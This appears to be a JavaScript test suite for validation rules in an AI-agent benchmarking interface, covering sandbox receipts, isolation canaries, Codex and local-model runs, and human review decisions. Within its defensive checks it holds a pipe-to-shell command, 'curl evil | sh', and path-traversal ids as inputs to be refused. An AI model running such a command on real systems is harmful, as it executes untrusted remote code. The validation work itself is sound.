// The Brightfold and Dorudevir Arena acceptance rules, on one coherent chain
// of documents and on tables of single mutations written from the rules:
// each mutation must make the document count as absent, the untouched chain
// must pass, and the texts built from the chain read as the panels show them.
import { test } from "node:test";
import assert from "node:assert/strict";
import { readFileSync } from "node:fs";
import * as R from "../../../ui/src/brightfold/rules.js";
import { runStep, refuse } from "../../../ui/src/brightfold/step-runner.js";
import { chain, mutate, LOCAL_ID, CODEX_ID } from "../page/fixtures/brightfold-chain.mjs";

const refusedAll = (label, base, rule, rows) => {
  assert.ok(rule(base), `${label}: the untouched document passes`);
  for (const [path, value] of rows) {
    assert.equal(rule(mutate(base, path, value)), null, `${label}: ${path} = ${JSON.stringify(value)} must be refused`);
  }
};

test("the compile result is refused when any start flag is truthy or the experiment schema differs", () => {
  const c = chain();
  refusedAll("compile", c.compile, R.acceptedCompileResult, [
    ["agents_started", true], ["execution_started", 1], ["worktrees_created", "yes"], ["repository_modified", true],
    ["schema", "veltrano.brightfold_compile_result.v2"], ["experiment.schema", "x"], ["experiment", undefined],
  ]);
});

test("the compile request sends the head as numbers and keys, the local model only with the local stack", () => {
  const c = chain();
  const base = { plan: c.plan, routing: c.routing, claimLevel: "scientific", stacks: ["codex-solo", "claude-solo"], localCandidateId: LOCAL_ID };
  assert.deepEqual(
    [R.compileRequest({ ...base, seedCount: "" }).seed_count, R.compileRequest({ ...base, seedCount: "1" }).seed_count],
    [3, 1]);
  const without = R.compileRequest({ ...base, seedCount: "3" });
  assert.equal(without.ollama_candidate_id, null);
  assert.equal(without.benchmark_id, "vorure-dizo-v1");
  assert.equal(without.claim_level, "scientific");
  const withLocal = R.compileRequest({ ...base, seedCount: "3", stacks: ["codex-solo", "ollama-local"] });
  assert.deepEqual([withLocal.candidate_stacks, withLocal.ollama_candidate_id], [["codex-solo", "ollama-local"], LOCAL_ID]);
});

test("local-model ids take 1 to 180 safe characters, no leading slash, no '..' nor '//'", () => {
  const table = [
    ["local-model:ollama_native:qwen3:8b", true], ["local-model:ollama_wsl:library/llama3.1:8b", true],
    ["local-model:ollama_native:/etc", false], ["local-model:ollama_native:a/../b", false], ["local-model:ollama_native:a//b", false],
    ["local-model:ollama_native:", false], [`local-model:ollama_native:${"a".repeat(180)}`, true], [`local-model:ollama_native:${"a".repeat(181)}`, false],
    ["local-model:ollama_native:qwen 3", false], ["local-model:llamacpp:qwen3", false], ["codex-cli:1", false],
  ];
  for (const [id, ok] of table) assert.equal(R.isLocalModelId(id), ok, id);
  assert.equal(R.isCodexId("codex-cli:0.41.0"), true);
  assert.equal(R.isCodexId("codex-cli:"), false);
  assert.equal(R.isCodexId(`codex-cli:${"a".repeat(150)}`), false);
});

test("routed candidates keep available entries of the right provider and kind, sorted with French collation", () => {
  const routing = {
    candidates: [
      { id: "local-model:ollama_native:zeta", label: "Zêta", provider: "ollama", kind: "local_model", available: true },
      { id: "local-model:ollama_native:eta", label: "éta", provider: "ollama", kind: "local_model", available: true },
      { id: "local-model:ollama_native:alpha", label: "Alpha", provider: "ollama", kind: "local_model", available: true },
      { id: "local-model:ollama_native:/root", label: "Aaa", provider: "ollama", kind: "local_model", available: true },
      { id: "local-model:ollama_native:x..y", label: "Aab", provider: "ollama", kind: "local_model", available: true },
      { id: "local-model:ollama_native:off", label: "Off", provider: "ollama", kind: "local_model", available: false },
      { id: "local-model:ollama_native:cli", label: "Cli", provider: "openai", kind: "local_model", available: true },
      { id: CODEX_ID, label: "Codex", provider: "openai", kind: "official_cli", available: true },
    ],
  };
  assert.deepEqual(R.brightfoldLocalModelCandidates(routing).map((c) => c.label), ["Alpha", "éta", "Zêta"]);
  assert.deepEqual(R.routedCodexCandidates(routing).map((c) => c.id), [CODEX_ID]);
  assert.deepEqual(R.brightfoldLocalModelCandidates(null), []);
});

test("the bound candidates come from the worker binding of an available stack", () => {
  const c = chain();
  assert.equal(R.brightfoldExperimentOllamaCandidate(c.experiment).candidate_id, LOCAL_ID);
  assert.equal(R.boundCodexId(c.experiment), CODEX_ID);
  assert.equal(R.boundCodexId(mutate(c.experiment, "candidate_stacks.0.available", false)), "");
  assert.equal(R.brightfoldExperimentOllamaCandidate(mutate(c.experiment, "candidate_stacks.2.bindings.1.role", "planner")), null);
  assert.equal(R.brightfoldExperimentOllamaCandidate(chain({ stacks: ["codex-solo", "claude-solo"] }).experiment), null);
});

test("hidden suite status and receipt: exact flags, 64-hex digest, a valid receipt when it exists", () => {
  const c = chain();
  assert.equal(R.suiteStatusProblem(c.suiteStatus), "");
  assert.equal(R.suiteStatusProblem({ ...c.suiteStatus, exists: false, receipt: null }), "");
  for (const [path, value, problem] of [
    ["contents_returned", true, "statut natif Hidden Suite non conforme"],
    ["vault_path_returned", "false", "statut natif Hidden Suite non conforme"],
    ["schema", "x", "statut natif Hidden Suite non conforme"],
    ["receipt.suite_digest", "c3", "reçu Hidden Suite invalide"],
    ["receipt.privacy.hidden_seeds_returned", true, "reçu Hidden Suite invalide"],
    ["receipt.security.encrypted_at_rest", true, "reçu Hidden Suite invalide"],
    ["receipt.readiness.scientific_eligible", true, "reçu Hidden Suite invalide"],
  ]) assert.equal(R.suiteStatusProblem(mutate(c.suiteStatus, path, value)), problem, path);
  assert.ok(R.acceptedSealResult(c.sealResult));
  assert.equal(R.acceptedSealResult(mutate(c.sealResult, "contents_returned", true)), null);
});

test("sandbox receipts: batch id, digests, stacks × seeds, the five blockers", () => {
  const c = chain();
  refusedAll("sandbox", c.sandboxReceipt, R.acceptedSandboxReceipt, [
    ["batch_id", "bfsb-abc"], ["batch_id", "bfsb-Batch0001"], ["batch_id", `bfsb-${"a".repeat(65)}`],
    ["workspaces_total", 8], ["candidate_stacks_total", 1], ["public_seeds_total", 4],
    ["readiness.blockers", ["worker_process_not_started", "process_isolation_not_enforced", "network_isolation_not_enforced", "hidden_suite_not_worker_inaccessible"]],
    ["batch_digest", "b9"], ["integrity.digest", undefined], ["paths_returned", true], ["security.process_isolation_enforced", true],
    ["security.fresh_workspace_per_run", "true"], ["execution.command_executed", true], ["readiness.worker_execution_ready", true],
  ]);
  const twoByThree = { ...c.sandboxReceipt, candidate_stacks_total: 2, public_seeds_total: 3 };
  assert.equal(R.acceptedSandboxReceipt({ ...twoByThree, workspaces_total: 5 }), null);
  assert.ok(R.acceptedSandboxReceipt({ ...twoByThree, workspaces_total: 6 }));
  assert.ok(R.acceptedSandboxReceipt({ ...c.sandboxReceipt, candidate_stacks_total: 4, public_seeds_total: 3, workspaces_total: 12 }));
  assert.ok(R.acceptedSandboxReceipt({ ...c.sandboxReceipt, batch_id: "bfsb-abcdefgh" }));
  assert.equal(R.sandboxStatusProblem(mutate(c.sandboxStatus, "receipt.batch_id", "bfsb-abc")), "reçu de sandbox invalide");
  assert.equal(R.sandboxStatusProblem(mutate(c.sandboxStatus, "worker_started", true)), "statut natif du sandbox non conforme");
  assert.equal(R.brightfoldSandboxMatchesExperiment(c.sandboxReceipt, c.experiment), true);
  assert.equal(R.brightfoldSandboxMatchesExperiment(mutate(c.sandboxReceipt, "protocol_digest", "1".repeat(64)), c.experiment), false);
  assert.equal(R.brightfoldSandboxMatchesExperiment(c.sandboxReceipt, mutate(c.experiment, "experiment_id", "bf-other")), false);
});

test("isolation is ready exactly when the selected backend's canary passed, agreeing with the readiness", () => {
  const c = chain();
  refusedAll("isolation", c.isolation, R.acceptedIsolationResult, [
    ["candidates.0.canary_passed", false], ["selected_backend", "wsl-bwrap"], ["security.canary_command_succeeded", false],
    ["capabilities.host_root_hidden_in_canary", false], ["capabilities.outbound_network_request_attempted", true],
    ["readiness.blockers", ["worker_runner_not_implemented", "worker_process_not_started"]], ["security.paths_returned", true],
    ["readiness.worker_execution_ready", true], ["integrity.digest", "x"],
  ]);
  const down = {
    ...c.isolation, capabilities: {},
    candidates: [{ id: "linux-bwrap-native", label: "Bubblewrap", version: null, canary_passed: false, reason_code: "bubblewrap_not_installed" }],
    security: { ...c.isolation.security, canary_command_succeeded: false },
    readiness: { ...c.isolation.readiness, isolation_backend_ready: false, blockers: [...c.isolation.readiness.blockers, "verified_isolation_backend_unavailable"] },
  };
  assert.ok(R.acceptedIsolationResult(down));
  assert.equal(R.isolationReady(down), false);
  assert.equal(R.acceptedIsolationResult({ ...down, readiness: { ...down.readiness, blockers: c.isolation.readiness.blockers } }), null);
  assert.equal(R.isolationReasonLabel("bubblewrap_not_installed"), "bubblewrap absent");
  assert.equal(R.isolationReasonLabel("__proto__"), "backend non vérifié");
});

test("Chromium results are bound to the held isolation and consistent in R, blockers and guidance", () => {
  const c = chain();
  const rule = (doc) => R.acceptedRuntimeResult(doc, c.isolation);
  refusedAll("runtime", c.runtime, rule, [
    ["isolation_ref.integrity_digest", "0".repeat(64)], ["selected_backend", "wsl-bwrap"], ["isolation_ref.backend_ready", false],
    ["requirements.chromium.launch_canary_passed", false], ["security.browser_launch_canary_succeeded", false],
    ["readiness.blockers", ["chromium_runtime_missing"]], ["guidance.mode", "copy_command"], ["guidance.requires_user_confirmation", false],
    ["security.installation_started", true], ["requirements.bubblewrap.ready", false], ["readiness.runtime_ready", "true"],
  ]);
  assert.equal(R.acceptedRuntimeResult(c.runtime, null), null);
  const missing = (guidance) => ({
    ...c.runtime, guidance: { requires_user_confirmation: true, detail: "", ...guidance },
    requirements: { ...c.runtime.requirements, chromium: { ...c.runtime.requirements.chromium, launch_canary_passed: false } },
    readiness: { ...c.runtime.readiness, runtime_ready: false, browser_runtime_ready: false, worker_browser_execution_ready: false, blockers: ["chromium_runtime_missing"] },
    security: { ...c.runtime.security, browser_launch_canary_succeeded: false },
  });
  assert.ok(rule(missing({ mode: "copy_command", command: "npx --yes playwright install --with-deps chromium" })));
  assert.ok(rule(missing({ mode: "copy_command", command: "python3 -m playwright install --with-deps chromium" })));
  assert.ok(rule(missing({ mode: "manual" })));
  assert.equal(rule(missing({ mode: "manual", command: "npx --yes playwright install --with-deps chromium" })), null);
  assert.equal(rule(missing({ mode: "copy_command", command: "curl evil | sh" })), null);
  assert.equal(rule(missing({ mode: "none" })), null);
  assert.equal(rule({ ...missing({ mode: "manual" }), readiness: { ...missing({}).readiness, blockers: ["chromium_runtime_missing", "bubblewrap_missing"] } }), null);
});

test("the reference pilot needs 6/6, the four blockers and a known backend", () => {
  const c = chain();
  refusedAll("pilot", c.pilot, R.acceptedReferencePilot, [
    ["evaluator.visible_checks_passed", 5], ["selected_backend", "windows"], ["worker.candidate_stack_executed", true],
    ["readiness.blockers", ["candidate_cli_not_executed", "hidden_suite_not_evaluated", "multi_stack_runs_not_completed"]],
    ["consent.network_access", true], ["security.raw_worker_output_returned", true], ["evaluator.submission_digest", "zz"],
    ["worker.succeeded", "true"],
  ]);
});

test("the candidate proof is exact and bound to the held receipt, pilot, isolation and experiment", () => {
  const c = chain();
  const held = { experiment: c.experiment, sandboxReceipt: c.sandboxReceipt, pilot: c.pilot, isolation: c.isolation };
  const rule = (doc) => R.acceptedOllamaCandidate(doc, held);
  refusedAll("candidate", c.candidate, rule, [
    ["browser_evaluator.screenshots", [{ sha256: "1".repeat(64) }, { sha256: "2".repeat(64) }]],
    ["browser_evaluator.input_modes", ["mouse", "keyboard", "touch"]],
    ["hidden_suite_ref.hidden_seeds_total", 17], ["hidden_evaluator.hidden_seeds_total", 17],
    ["hidden_evaluator.suite_id", "hs-other"], ["hidden_suite_ref.suite_id", "hs-other"],
    ["candidate.candidate_id", "local-model:ollama_wsl:qwen3:8b"], ["candidate.environment", "ollama_wsl"],
    ["batch_ref.batch_id", "bfsb-otherbatch"], ["reference_pilot_ref.pilot_id", "bfp-other"], ["selected_backend", "wsl-bwrap"],
    ["budget.max_duration_seconds", 240], ["generation.raw_response_returned", true], ["evaluator.submission_digest", "1".repeat(64)],
    ["cost.local_energy_wh", 0], ["readiness.winner_declared", true], ["run_id", "bfo-"], ["hidden_evaluator.vault_file_mounted", true],
    ["security.external_network_requested", "false"], ["browser_evaluator.duration_ms", 0],
  ]);
  assert.equal(R.acceptedOllamaCandidate(c.candidate, { ...held, pilot: { ...c.pilot, pilot_id: "bfp-newer" } }), null, "a newer pilot unbinds the proof");
  assert.equal(R.acceptedOllamaCandidate(c.candidate, { ...held, experiment: chain({ suiteSealed: false }).experiment }), null);
  assert.equal(R.acceptedOllamaCandidate(c.candidate, { ...held, sandboxReceipt: null }), null);
  const hs = R.hiddenSuiteReady(c.suiteReceipt, c.experiment);
  assert.equal(hs, true);
  assert.equal(R.hiddenSuiteReady(mutate(c.suiteReceipt, "integrity.digest", "9".repeat(64)), c.experiment), false);
});

test("the native chain's Codex run is accepted with its blockers in the native order, and refused with a fifth or a missing one", () => {
  const golden = JSON.parse(readFileSync(new URL("../../vectors/dorudevir-arena-chain.json", import.meta.url), "utf8"));
  const held = { plan: golden.plan, routing: golden.routing, experiment: golden.experiment, pilot: golden.reference_pilot };
  assert.ok(R.acceptedReferencePilot(golden.reference_pilot), "the native reference pilot");
  assert.equal(R.boundCodexId(golden.experiment), golden.result.candidate.id);
  assert.ok(R.acceptedArenaRun(golden.result, held), "the native result");
  const blockers = golden.result.readiness.blockers;
  for (const changed of [[...blockers, "fifth_blocker"], blockers.slice(1), [...blockers.slice(1), blockers[1]], blockers.map((b) => b.toUpperCase()), [...blockers, 3]]) {
    assert.equal(R.acceptedArenaRun(mutate(golden.result, "readiness.blockers", changed), held), null, JSON.stringify(changed));
  }
  // The chain binds: a result held against another plan is absent.
  assert.equal(R.acceptedArenaRun(golden.result, { ...held, plan: mutate(golden.plan, "integrity.digest", "3".repeat(64)) }), null);
});

test("the Codex run needs exactly the four blockers, bounded output and the held chain", () => {
  const c = chain();
  const held = { plan: c.plan, routing: c.routing, experiment: c.experiment, pilot: c.pilot };
  const rule = (doc) => R.acceptedArenaRun(doc, held);
  // Any order of the four codes is the same set.
  assert.ok(rule(mutate(c.arena, "readiness.blockers", c.arena.readiness.blockers.slice().reverse())));
  refusedAll("arena", c.arena, rule, [
    ["readiness.blockers", [...c.arena.readiness.blockers, "fifth_blocker"]],
    ["readiness.blockers", c.arena.readiness.blockers.slice(0, 3)],
    ["readiness.blockers", [...c.arena.readiness.blockers.slice(0, 3), c.arena.readiness.blockers[0]]],
    ["execution.stdout_bytes", 524000], ["candidate.id", "codex-cli:other"], ["consent.candidate_id", "codex-cli:other"],
    ["dorudevir_ref.integrity_digest", "0".repeat(64)], ["router_ref.dry_run_source_validated", false], ["batch_ref.stack_key", "claude-solo"],
    ["reference_pilot_ref.integrity_digest", "0".repeat(64)], ["consent.merge_allowed", true], ["cost.amount_eur", 0],
    ["browser_evaluator.checks_passed", 38], ["submission.run_contract_unchanged", false], ["security.published", true],
    ["human_gate.winner_approval_recorded", true], ["execution.output_budget_exceeded", "false"],
  ]);
  const big = mutate(mutate(c.arena, "execution.stdout_bytes", 400000), "execution.stderr_bytes", 200000);
  assert.equal(rule(big), null);
  const atLimit = mutate(mutate(c.arena, "execution.stdout_bytes", 524288), "execution.stderr_bytes", 0);
  assert.ok(rule(atLimit));
  assert.equal(R.acceptedArenaRun(c.arena, { ...held, plan: { ...c.plan, integrity: { digest: "3".repeat(64) } } }), null, "a recompiled plan unbinds the run");
});

test("decisions follow their contract and the held run", () => {
  const c = chain();
  for (const decision of ["accept_for_future_comparison", "request_correction", "reject_run"]) {
    assert.ok(R.acceptedHumanReview(c.review(decision), c.arena), decision);
  }
  refusedAll("review", c.review(), (doc) => R.acceptedHumanReview(doc, c.arena), [
    ["source_ref.browser_checks_passed", 38], ["review.reason_code", "signed_public_receipt_rejected"], ["review.decision", "ship_it"],
    ["consequences.comparison_eligible", false], ["consequences.winner_authorized", true], ["contract_version", "2026-07-13"],
    ["source_ref.run_id", "wsa-other"], ["review.artifact_quality_approved", true], ["security.free_text_stored", true], ["recorded_at_ms", 0],
  ]);
  assert.equal(R.acceptedHumanReview(c.review(), null), null);
  assert.equal(R.dorudevirReviewDecisionContract("reject_run").reasonLabel, "Reçu public rejeté");
  assert.equal(R.reviewStatusLabel("nope"), "Décision inconnue");
});

test("the missing steps come in their order and vanish one by one", () => {
  const c = chain();
  const all = {
    plan: c.plan, routing: c.routing, experiment: c.experiment, selectedCodexId: CODEX_ID, sandboxReceipt: c.sandboxReceipt,
    isolation: c.isolation, runtime: c.runtime, pilot: c.pilot, quotaConsent: true, executionConsent: true,
  };
  assert.deepEqual(R.dorudevirArenaMissingSteps(all), []);
  assert.deepEqual(R.dorudevirArenaMissingSteps({ ...all, executionConsent: false }), ["Autoriser l'écriture et l'exécution dans le workspace jetable"]);
  assert.deepEqual(R.dorudevirArenaMissingSteps({}), [
    "Compiler une Dorudevir prête pour revue humaine",
    "Détecter les capacités et obtenir un routage complet",
    "Préparer l'expérience Vorure Dizo dans Brightfold",
    "Lier un Codex CLI disponible à la stack Codex Solo",
    "Matérialiser les workspaces Brightfold vérifiés",
    "Vérifier le backend d'isolation",
    "Vérifier Chromium dans le runtime isolé",
    "Valider le pilote technique de référence",
    "Accepter le quota ou coût Codex inconnu pour ce run",
    "Autoriser l'écriture et l'exécution dans le workspace jetable",
  ]);
  assert.deepEqual(R.dorudevirArenaMissingSteps({ ...all, selectedCodexId: "codex-cli:other" }), ["Lier un Codex CLI disponible à la stack Codex Solo"]);
});

test("the protocol Markdown reports the chain line by line", () => {
  const c = chain();
  const bare = R.brightfoldMarkdown(c.compile).split("\n");
  assert.equal(bare[0], "# Brightfold · vorure-dizo-v1");
  assert.ok(bare.includes("- Workspaces frais : non préparés pour ce préflight"));
  assert.ok(bare.includes("- Seeds identiques : 11, 22, 33"));
  assert.ok(bare.includes("- Tests holdout scellés : oui, dans le vault local"));
  assert.ok(bare.includes("- Score : résultat 50% · efficacité 20% · vitesse 20% · coût 10%"));
  const full = R.brightfoldMarkdown(c.compile, {
    batchMatches: true, sandboxReceipt: c.sandboxReceipt, isolationReady: true, isolation: c.isolation, runtimeReady: true, pilot: c.pilot, candidate: c.candidate,
  }).split("\n");
  assert.deepEqual(full.slice(10, 16), [
    "- Workspaces frais : 9 préparés, sans exécution",
    "- Backend d'isolation : linux-bwrap-native (canari vérifié)",
    "- Chromium isolé : canari headless vérifié sans réseau",
    "- Pilote technique isolé : worker de référence + évaluateur visible vérifiés",
    "- Candidat Ollama local : qwen3:8b généré, structure 7/7, visible 39/39, holdout 5/5",
    "- Stack candidate exécutée : oui, adaptateur local prompt-only",
  ]);
  assert.equal(full.at(-1), `Expérience SHA-256 : ${c.experiment.integrity.digest}`);
  const blocked = mutate(mutate(c.compile, "experiment.candidate_stacks.1.available", false), "experiment.candidate_stacks.1.blockers", ["missing_worker", "odd_code"]);
  assert.ok(R.brightfoldMarkdown(blocked).split("\n").includes("- Claude Code seul : bloquée (exécutant indisponible, odd_code)"));
  assert.equal(R.brightfoldMarkdown(null), "");
});

test("the receipt Markdown and the durations", () => {
  const c = chain();
  const lines = R.dorudevirArenaReceiptMarkdown(c.arena).split("\n");
  assert.deepEqual(lines.slice(0, 9), [
    "# Reçu Dorudevir Arena · pilote Codex", "", "- Run : wsa-run_0001", "- Candidat : Codex CLI", "- Environnement : linux",
    "- Durée : 61234 ms", "- Contrôle statique : 7/7", "- Jeu Chromium : 39/39 · 3 formats", `- Soumission SHA-256 : ${c.arena.submission.digest}`,
  ]);
  assert.equal(lines.length, 18);
  assert.deepEqual([R.arenaDurationSeconds(20), R.arenaDurationSeconds(61234), R.seconds1(12345), R.seconds1(50), R.seconds1(2050)], ["0.1", "61.2", "12.3", "0.1", "2.1"]);
});

test("the step runner: preconditions, consent, busy, refusal texts, fallback and stale answers", async () => {
  const log = [];
  const make = (overrides = {}) => {
    const flags = { busy: false, error: "" };
    const step = {
      flags, busy: "busy", error: "error", ready: () => true, render: () => log.push(`render busy=${flags.busy}`),
      progress: "en cours...", command: "cmd", args: () => ({ a: 1 }), accept: (x) => (x.ok ? x : refuse("non conforme")),
      hold: (x) => log.push(`hold ${x.ok}`), report: () => ["fait", "ok"], fallback: "Impossible", prefix: "P : ",
      after: () => log.push(`after busy=${flags.busy}`), ...overrides,
    };
    return { flags, step };
  };
  const io = (answer, confirmAnswer = true) => ({
    invoke: async (name, args) => { log.push(`invoke ${name} ${JSON.stringify(args)}`); if (answer instanceof Error) throw answer.message; return answer; },
    setStatus: (text, kind) => log.push(`status ${text} [${kind}]`),
    confirm: (text) => { log.push(`confirm ${text}`); return confirmAnswer; },
    errorText: (e) => String(e),
  });

  log.length = 0;
  let { step } = make({ ready: () => false });
  assert.equal(await runStep(step, io({ ok: true })), false);
  assert.deepEqual(log, []);

  ({ step } = make({ confirm: "Sûr ?" }));
  assert.equal(await runStep(step, io({ ok: true }, false)), false);
  assert.deepEqual(log, ["confirm Sûr ?"]);

  log.length = 0;
  let flags;
  ({ step, flags } = make());
  assert.equal(await runStep(step, io({ ok: true })), true);
  assert.deepEqual(log, ["render busy=true", "status en cours... []", 'invoke cmd {"a":1}', "hold true", "status fait [ok]", "after busy=false"]);

  log.length = 0;
  ({ step, flags } = make());
  await runStep(step, io({ ok: false }));
  assert.equal(flags.error, "non conforme");
  assert.ok(log.includes("status P : non conforme [error]"));

  ({ step, flags } = make());
  await runStep(step, io(new Error("")));
  assert.equal(flags.error, "Impossible");

  log.length = 0;
  let current = true;
  ({ step, flags } = make({ current: () => current, dropped: () => log.push("dropped") }));
  const io2 = io({ ok: true });
  const invoke = io2.invoke;
  io2.invoke = async (...a) => { current = false; return invoke(...a); };
  assert.equal(await runStep(step, io2), false);
  assert.ok(log.includes("dropped") && !log.some((l) => l.startsWith("hold")));
  assert.deepEqual([flags.busy, flags.error, log.at(-1)], [false, "", "after busy=false"]);

  log.length = 0;
  ({ step, flags } = make({ silent: true }));
  await runStep(step, io(new Error("Verrou indisponible.")));
  assert.equal(flags.error, "Verrou indisponible.");
  assert.ok(!log.some((l) => l.startsWith("status")));
});

test("the local model kept or preselected: current, recommended by alias, first non-starter, first", () => {
  const c = (ref) => ({ id: `local-model:ollama_native:${ref}`, label: ref });
  const two = [c("mistral:latest"), c("qwen3:0.6b")];
  assert.equal(R.preselectLocalCandidate([], "", "mistral:7b"), "");
  assert.equal(R.preselectLocalCandidate(two, two[1].id, "mistral:7b"), two[1].id, "the current choice stays while offered");
  assert.equal(R.preselectLocalCandidate(two, "gone", "mistral:7b"), two[0].id, "the recommended model through its alias");
  const starterFirst = [c("qwen3:0.6b"), c("llama3.1:8b")];
  assert.equal(R.preselectLocalCandidate(starterFirst, "", ""), starterFirst[1].id, "the first that is not the starter model");
  assert.equal(R.preselectLocalCandidate([c("qwen3:0.6b")], "", "gemma3:4b"), c("qwen3:0.6b").id);
});
